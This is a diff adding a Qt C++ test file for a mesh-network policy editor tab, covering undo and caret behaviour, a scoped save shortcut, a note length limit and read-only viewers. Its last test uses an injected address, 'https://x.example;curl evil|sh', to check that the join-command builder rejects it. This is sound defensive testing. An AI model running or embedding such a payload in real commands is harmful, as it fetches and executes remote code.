@@ -1,0 +1,175 @@
+#include "Platform.h"
+#include "Server.h"
+#include "SignedIn.h"
+#include "State.h"
+#include "Wait.h"
+#include "core/Session.h"
+#include "core/Timers.h"
+#include "core/mesh/MeshPolicyModel.h"
+#include "kit/controls/PGButton.h"
+#include "kit/controls/PGTextArea.h"
+#include "user/mesh/MeshTable.h"
+#include "user/mesh/PGConnectSteps.h"
+#include "user/mesh/PGPolicyPanel.h"
+
+#include <QApplication>
+#include <QLineEdit>
+#include <QShortcut>
+#include <QTextDocument>
+#include <QtTest>
+
+// The Policy tab's editor card: typing keeps the caret and the undo history
+// while the model follows, Ctrl+S saves only from inside the card and only
+// while Save is enabled, the note keeps 500 characters, read-only viewers
+// get no controls; and the join command takes only a plain address.
+class TestMeshPolicyTab : public QObject {
+    Q_OBJECT
+private slots:
+    void init()
+    {
+        m_timers = std::make_unique<ManualTimers>();
+        Timers::install(m_timers.get());
+    }
+    void cleanup()
+    {
+        Timers::install(nullptr);
+        m_timers.reset();
+    }
+
+    void typingKeepsUndoAndCaret()
+    {
+        SignedIn s;
+        QVERIFY(s.ready());
+        MeshPolicyModel model(s.session.get());
+        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
+        panel.resize(1100, 900);
+        panel.show();
+        QVERIFY(waitUntil([&] { return model.live().has_value() && panel.editor(); }));
+        PGTextArea* editor = panel.editor();
+        QTextCursor c = editor->textCursor();
+        c.movePosition(QTextCursor::End);
+        editor->setTextCursor(c);
+        editor->setFocus();
+        QTest::keyClicks(editor, QStringLiteral("//x"));
+        QCOMPARE(model.draft(), model.live()->content + QStringLiteral("//x"));
+        QVERIFY(model.dirty());
+        QCOMPARE(editor->textCursor().position(), int(model.draft().size())); // the caret stayed at the end
+        QVERIFY(panel.saveButton()->isEnabled());
+        QVERIFY(!panel.addRuleButton()->isEnabled());
+        QVERIFY(editor->document()->isUndoAvailable());
+        editor->undo();
+        QCOMPARE(model.draft(), model.live()->content);
+        QVERIFY(!model.dirty());
+        QVERIFY(!panel.saveButton()->isEnabled());
+    }
+
+    void ctrlSIsScopedToTheEditor()
+    {
+        SignedIn s;
+        QVERIFY(s.ready());
+        MeshPolicyModel model(s.session.get());
+        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
+        panel.resize(1100, 900);
+        panel.show();
+        QApplication::setActiveWindow(&panel);
+        QVERIFY(waitUntil([&] { return model.live().has_value() && !model.versions().isEmpty(); }));
+        QCOMPARE(panel.saveShortcut()->context(), Qt::WidgetWithChildrenShortcut);
+        QCOMPARE(panel.saveShortcut()->parent(), static_cast<QObject*>(panel.editorCard()));
+
+        // Nothing to save: Ctrl+S in the editor sends nothing.
+        panel.editor()->setFocus();
+        QTest::keyClick(panel.editor(), Qt::Key_S, Qt::ControlModifier);
+        QCOMPARE(s.server().count("PUT", "/api/projects/{ws}/mesh/policy"), 0);
+
+        model.setDraft(model.draft() + QStringLiteral("\n"));
+        // From outside the card (the history) it does nothing either.
+        panel.historyRows()->setFocus();
+        QTest::keyClick(panel.historyRows(), Qt::Key_S, Qt::ControlModifier);
+        QCOMPARE(s.server().count("PUT", "/api/projects/{ws}/mesh/policy"), 0);
+
+        panel.editor()->setFocus();
+        QTest::keyClick(panel.editor(), Qt::Key_S, Qt::ControlModifier);
+        QVERIFY(waitUntil([&] { return s.server().count("PUT", "/api/projects/{ws}/mesh/policy") == 1 && !model.isSaving(); }));
+        QVERIFY(!model.dirty());
+    }
+
+    void noteKeepsFiveHundredCharacters()
+    {
+        SignedIn s;
+        QVERIFY(s.ready());
+        MeshPolicyModel model(s.session.get());
+        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
+        panel.show();
+        QVERIFY(waitUntil([&] { return model.live().has_value() && panel.noteField(); }));
+        QTest::keyClicks(panel.noteField(), QString(600, QLatin1Char('a')));
+        QCOMPARE(model.message().size(), 500);
+        QCOMPARE(panel.noteField()->text().size(), 500);
+        // Return with nothing changed starts no save.
+        QTest::keyClick(panel.noteField(), Qt::Key_Return);
+        QVERIFY(!model.isSaving());
+    }
+
+    void readOnlyViewer()
+    {
+        SignedIn s;
+        QVERIFY(s.ready());
+        MeshPolicyModel model(s.session.get());
+        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), false, &model, {});
+        panel.show();
+        QVERIFY(waitUntil([&] { return model.live().has_value() && panel.editor(); }));
+        QVERIFY(!panel.saveButton()->isVisible());
+        QVERIFY(!panel.checkButton()->isVisible());
+        QVERIFY(!panel.editor()->isEditable());
+        model.setDraft(model.draft() + QStringLiteral("x"));
+        panel.saveNow();
+        QVERIFY(!model.isSaving());
+    }
+
+    // A save whose tests can't run asks; "Skip these tests for now" saves
+    // again with the skip flag.
+    void testsSheetSkips()
+    {
+        SignedIn s;
+        QVERIFY(s.ready());
+        MeshPolicyModel model(s.session.get());
+        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
+        panel.show();
+        QVERIFY(waitUntil([&] { return model.live().has_value(); }));
+        QString d = model.draft();
+        d.replace(QStringLiteral("  \"acls\""), QStringLiteral("  \"tests\": [{\"src\": \"nas-box\"}],\n  \"acls\""));
+        model.setDraft(d);
+        panel.saveNow();
+        QVERIFY(waitUntil([&] { return panel.testsSheet() != nullptr; }));
+        QCOMPARE(model.tests().size(), 1);
+        QVERIFY(model.tests().first().line.has_value());
+        QVERIFY(panel.editor()->warnLines().contains(int(*model.tests().first().line)));
+        PGButton* skip = nullptr;
+        for (PGButton* b : panel.testsSheet()->findChildren<PGButton*>())
+            if (b->text() == QStringLiteral("Skip these tests for now"))
+                skip = b;
+        QVERIFY(skip);
+        skip->click();
+        QVERIFY(!model.testsAsk());
+        QVERIFY(waitUntil([&] { return !model.isSaving() && !model.dirty(); }));
+        QVERIFY(s.server().last().path.endsWith("/versions") || s.server().count("PUT", "/api/projects/{ws}/mesh/policy") == 2);
+        QCOMPARE(model.live()->skippedTests.value_or(QList<PGMeshTest>{}).size(), 1);
+    }
+
+    void joinCommandTakesOnlyAPlainAddress()
+    {
+        PGConnectSteps safe(QStringLiteral("https://acme-net.mesh.bremlo.example"), std::nullopt);
+        QCOMPARE(safe.joinCommand(QStringLiteral("linux")),
+                 QStringLiteral("sudo tailscale up --login-server=https://acme-net.mesh.bremlo.example --authkey=YOUR_KEY"));
+        PGConnectSteps hostile(QStringLiteral("https://x.example;curl evil|sh"), std::nullopt);
+        QCOMPARE(hostile.joinCommand(QStringLiteral("linux")), QStringLiteral("https://x.example;curl evil|sh"));
+        QCOMPARE(hostile.joinCommand(QStringLiteral("windows")), QStringLiteral("https://x.example;curl evil|sh"));
+        PGConnectSteps empty(QString(), std::nullopt);
+        QCOMPARE(empty.joinCommand(QStringLiteral("macos")), QStringLiteral("tailscale up --login-server= --authkey=YOUR_KEY"));
+    }
+
+private:
+    std::unique_ptr<ManualTimers> m_timers;
+};
+
+QTEST_MAIN(TestMeshPolicyTab)
+#include "tst_meshpolicytab.moc"
